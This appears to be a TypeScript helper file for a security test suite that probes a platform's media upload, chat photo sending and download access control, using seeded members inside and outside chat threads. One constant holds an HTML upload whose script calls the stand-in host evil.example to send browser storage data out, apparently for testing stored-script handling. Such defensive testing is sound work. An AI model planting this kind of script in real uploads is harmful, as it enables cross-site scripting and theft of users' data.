import { serviceCatalog } from '../../src/core/services/service-catalog';
import { reply } from '../message';
import type { AttackWorld, RawReply } from './attack-world';

export const mediaPath = (method: string): string => `/mediaservice.MediaService/${method}`;

/** The first bytes of a real JPEG, enough for the platform to tell what it is. */
export const jpegBytes = Uint8Array.of(0xff, 0xd8, 0xff, 0xe0, 0, 0x10, 0x4a, 0x46, 0x49, 0x46);
export const pageBytes = new TextEncoder().encode(
  '<!doctype html><script>fetch("//evil.example/?" + localStorage.length)</script>',
);

export interface Upload {
  readonly ownerType: string;
  readonly ownerId: string;
  readonly kind?: string;
  readonly contentType?: string;
  readonly bytes?: Uint8Array;
}

export function uploadRequest(upload: Upload): Uint8Array {
  return reply()
    .text(1, upload.ownerType)
    .text(2, upload.ownerId)
    .text(3, upload.kind ?? 'image')
    .text(4, 'photo.jpg')
    .text(5, upload.contentType ?? 'image/jpeg')
    .bytes(6, upload.bytes ?? jpegBytes)
    .finish();
}

/** Uploads as the member and answers the new media id; fails when the platform refuses. */
export async function uploaded(world: AttackWorld, userId: string, upload: Upload) {
  const answer = await world.call(
    mediaPath('UploadMedia'),
    uploadRequest(upload),
    await world.tokenOf(userId),
  );
  const id = answer.reply?.message(2)?.text(1) ?? '';
  if (id === '') throw new Error(`The upload was refused: ${answer.message}`);
  return id;
}

/** Two demo members, a chat thread the first is in and the second is not, and an activity the
 * second hosts. */
export function cast(world: AttackWorld) {
  const participants = world.rows('chat_participants') as { thread_id: string; user_id: string }[];
  const members = (world.rows('members') as { user_id: string }[]).map((row) => row.user_id);
  for (const { thread_id: threadId, user_id: insider } of participants) {
    const inThread = new Set(
      participants.filter((row) => row.thread_id === threadId).map((row) => row.user_id),
    );
    const activities = world.rows('activities') as { id: string; created_by: string }[];
    const hosted = activities.find(
      (row) => members.includes(row.created_by) && !inThread.has(row.created_by),
    );
    if (members.includes(insider) && hosted !== undefined) {
      return { insider, outsider: hosted.created_by, threadId, activityId: hosted.id };
    }
  }
  throw new Error('The seed has no chat with an activity host outside it');
}

/** A GET of the media host's plain address, as a reply: found (0) or not found (5). */
export async function plainGet(world: AttackWorld, id: string): Promise<RawReply> {
  const response = await fetch(`http://127.0.0.1:${world.platform.mediaPort}/media/${id}`);
  const text = await response.text();
  return { code: response.status === 200 ? 0 : 5, message: text.trim() };
}

/** A photo named `fileName` sent by one member into a chat: its media and message ids, the
 * sender's session, and a session of another member of that chat who receives it. */
export async function sentChatPhoto(world: AttackWorld, fileName: string) {
  const participants = world.rows('chat_participants') as { thread_id: string; user_id: string }[];
  const members = new Set(
    (world.rows('members') as { user_id: string }[]).map((row) => row.user_id),
  );
  const pair = participants
    .filter((row) => members.has(row.user_id))
    .flatMap((sender) =>
      participants
        .filter(
          (row) =>
            row.thread_id === sender.thread_id &&
            row.user_id !== sender.user_id &&
            members.has(row.user_id),
        )
        .map((recipient) => ({ threadId: sender.thread_id, sender: sender.user_id, recipient })),
    )[0];
  if (pair === undefined) throw new Error('The seed has no chat between two members');
  const id = await uploaded(world, pair.sender, { ownerType: 'thread', ownerId: pair.threadId });
  const senderToken = await world.tokenOf(pair.sender);
  const sent = await world.call(
    `${serviceCatalog.chat.path}/SendMedia`,
    reply().text(1, pair.threadId).text(2, 'image').text(3, id).text(6, fileName).finish(),
    senderToken,
  );
  if (sent.reply?.int(1) !== 1) throw new Error(`The photo was not sent: ${sent.message}`);
  return {
    id,
    messageId: sent.reply.text(2),
    senderToken,
    recipientToken: await world.tokenOf(pair.recipient.user_id),
  };
}

/** One "DownloadMedia" of the file with that session. */
export function downloadOf(world: AttackWorld, id: string, token: string): Promise<RawReply> {
  return world.call(mediaPath('DownloadMedia'), reply().text(1, id).finish(), token);
}
